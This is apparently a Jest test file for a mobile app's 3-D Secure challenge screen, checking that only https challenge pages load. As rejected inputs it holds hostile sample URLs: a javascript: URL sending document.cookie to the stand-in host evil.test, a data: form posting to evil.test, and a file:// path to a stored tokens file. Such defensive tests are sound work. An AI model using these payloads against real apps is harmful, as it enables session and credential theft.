import { render, screen } from '@testing-library/react-native';
import { I18N } from '../../core/locale';
import en from '../../locales/en.json';
import * as webView from '../../platform/webView';
import { SCAChallenge, type SCAChallengeParams } from './SCAChallenge';

const { webViewRecord } = webView as unknown as typeof import('../../platform/__mocks__/webView');

const PARAMS: SCAChallengeParams = {
  returnUrl: 'https://app.test/sca/return',
  failureUrl: 'https://app.test/sca/failure',
  sessionId: 41,
};

function open(redirectUrl: string) {
  const navigation = { setOptions: jest.fn(), goBack: jest.fn(), navigate: jest.fn() };
  render(<SCAChallenge navigation={navigation} route={{ params: { ...PARAMS, redirectUrl } }} />);
  return navigation;
}

beforeAll(() => I18N.init({ en }, { available: { en: 'English' }, default: 'en' }));
afterEach(() => webViewRecord.reset());

describe('the challenge page the backend names', () => {
  it.each([
    'javascript:fetch("https://evil.test/?"+document.cookie)',
    'data:text/html,<form action="https://evil.test">',
    'file:///data/user/0/app/shared_prefs/tokens.xml',
    'http://bank.test/3ds',
  ])('is not loaded from %s: the challenge ends as at its failure address', (address) => {
    const navigation = open(address);
    expect(webViewRecord.props).toBeNull();
    expect(navigation.goBack).toHaveBeenCalledTimes(1);
    expect(navigation.navigate).toHaveBeenCalledWith('SessionSummary', { dismissButton: true, sessionId: 41 });
  });

  it('is loaded over https, and ends at its return address', () => {
    const navigation = open('https://bank.test/3ds');
    expect(webViewRecord.props?.source).toEqual({ uri: 'https://bank.test/3ds' });
    expect(navigation.goBack).not.toHaveBeenCalled();
    webViewRecord.props?.onNavigationReport?.({ url: 'https://app.test/sca/return?ok=1' });
    expect(navigation.goBack).toHaveBeenCalledTimes(1);
    expect(screen.getByTestId('scaChallenge-view')).toBeOnTheScreen();
  });
});
